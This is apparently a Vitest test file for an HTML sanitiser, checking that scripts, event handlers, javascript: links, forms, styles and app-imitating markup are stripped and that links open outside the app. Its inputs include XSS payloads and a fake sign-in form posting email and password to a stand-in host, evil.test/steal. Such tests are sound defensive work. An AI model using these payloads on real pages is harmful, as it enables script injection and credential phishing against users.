// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizePageHtml } from './more_page_screen';

// Runs sample HTML through the page sanitiser, parses the result again and checks the tree that a
// browser would build from it. The first group covers unwanted markup and the treatment of
// ordinary links; the second covers page text that imitates the app, along with image-map, SVG and
// MathML links. Checks on surviving text stand beside the checks on removal, so a sanitiser that
// simply returned nothing would fail.
describe('sanitizePageHtml', () => {
  it('keeps the markup and drops scripts, handlers and script URLs', () => {
    const out = sanitizePageHtml(
      '<h2>About</h2><p>We <b>sell</b> cars.</p><script>window.hacked=1</script>' +
        '<img src="x.webp" onerror="window.hacked=2"><a href="javascript:alert(1)">link</a>',
    );
    // Checking the parsed tree keeps the test independent of how the sanitiser writes its output,
    // such as quoting or attribute order.
    const doc = new DOMParser().parseFromString(out, 'text/html');
    expect(doc.querySelector('h2')?.textContent).toBe('About');
    expect(doc.querySelector('b')?.textContent).toBe('sell');
    expect(doc.querySelector('script')).toBeNull();
    // A missing img would give undefined here, which toBeNull rejects, so this line also proves
    // that the element itself was kept. The link below is checked the same way.
    expect(doc.querySelector('img')?.getAttribute('onerror')).toBeNull();
    expect(doc.querySelector('a')?.getAttribute('href')).toBeNull();
  });

  it.each([
    [
      'a form with its fields and button',
      '<form action="https://evil.test/steal" method="post"><input name="email"><input type="password" name="password"><textarea></textarea><select><option>a</option></select><button type="submit">Sign in</button></form>',
      'form, input, textarea, select, option, button',
    ],
    ['a style sheet', '<style>body{display:none}</style><p>x</p>', 'style'],
    [
      'a style attribute',
      '<div style="position:fixed;inset:0;z-index:9999">Session expired</div>',
      '[style]',
    ],
    ['a lone submit button', '<button formaction="https://evil.test">Go</button>', 'button, [formaction]'],
  ])('drops %s', (_name, html, selector) => {
    const doc = new DOMParser().parseFromString(sanitizePageHtml(html), 'text/html');
    // The selector lists all the tags or attributes of a case, so a single survivor is enough to
    // fail it.
    expect(doc.querySelectorAll(selector)).toHaveLength(0);
  });

  it('keeps the text of a dropped style box and opens links outside the app', () => {
    const out = sanitizePageHtml(
      '<div style="position:fixed">Session expired</div><a href="https://autolune.test/terms">Terms</a><a name="top">Top</a>',
    );
    const doc = new DOMParser().parseFromString(out, 'text/html');
    expect(doc.body.textContent).toContain('Session expired');
    // Only the first link has an href. The second is a bare named anchor, which the sanitiser's
    // hook passes over, hence no target on it.
    const [link, anchor] = doc.querySelectorAll('a');
    expect(link.getAttribute('href')).toBe('https://autolune.test/terms');
    expect(link.getAttribute('target')).toBe('_blank');
    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
    expect(anchor.hasAttribute('target')).toBe(false);
  });
});

describe('sanitizePageHtml against a page posing as the app', () => {
  const parse = (html: string) => new DOMParser().parseFromString(sanitizePageHtml(html), 'text/html');

  it("drops the app's class names and ids, and what points at ids or the top layer", () => {
    const doc = parse(
      '<a href="https://evil.test/login" class="stack page" id="root"><h1 class="x" xml:id="y">Session expired</h1></a>' +
        '<label for="email">E-mail</label><div popover="manual" aria-labelledby="root">Sign in</div>',
    );
    // The texts of the heading, label and div run together without a space: the elements' text
    // must survive while the attributes go.
    expect(doc.body.textContent).toBe('Session expiredE-mailSign in');
    expect(doc.querySelectorAll('[class], [id], [for], [popover], [aria-labelledby]')).toHaveLength(0);
  });

  it.each([
    [
      'an image-map area',
      '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.test/a"></map>',
      'area',
    ],
    ['an HTML link with a target of its own', '<a href="https://evil.test/a" target="_self">a</a>', 'a'],
  ])('opens %s outside the app', (_name, html, selector) => {
    // Both cases must still contain their link; if it were dropped, the next line would throw. The
    // second case shows that a target of '_self' is overwritten, not respected.
    const link = parse(html).querySelector(selector)!;
    expect(link.getAttribute('target')).toBe('_blank');
    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it.each([
    ['an SVG link', '<svg><a href="https://evil.test/a"><text>a</text></a></svg>'],
    ['an SVG xlink', '<svg><a xlink:href="https://evil.test/a"><text>a</text></a></svg>'],
    ['a MathML link', '<math href="https://evil.test/a"><mi href="https://evil.test/b">a</mi></math>'],
  ])('takes the address off %s', (_name, html) => {
    const doc = parse(html);
    // Looks at all elements and not just at links, because in MathML the href may sit on math or
    // mi, as in the third case. Both spellings are tested, since an SVG link may use xlink:href.
    const withAddress = [...doc.querySelectorAll('*')].filter(
      (e) => e.hasAttribute('href') || e.hasAttribute('xlink:href'),
    );
    expect(withAddress).toEqual([]);
    expect(doc.body.textContent).toBe('a');
  });
});
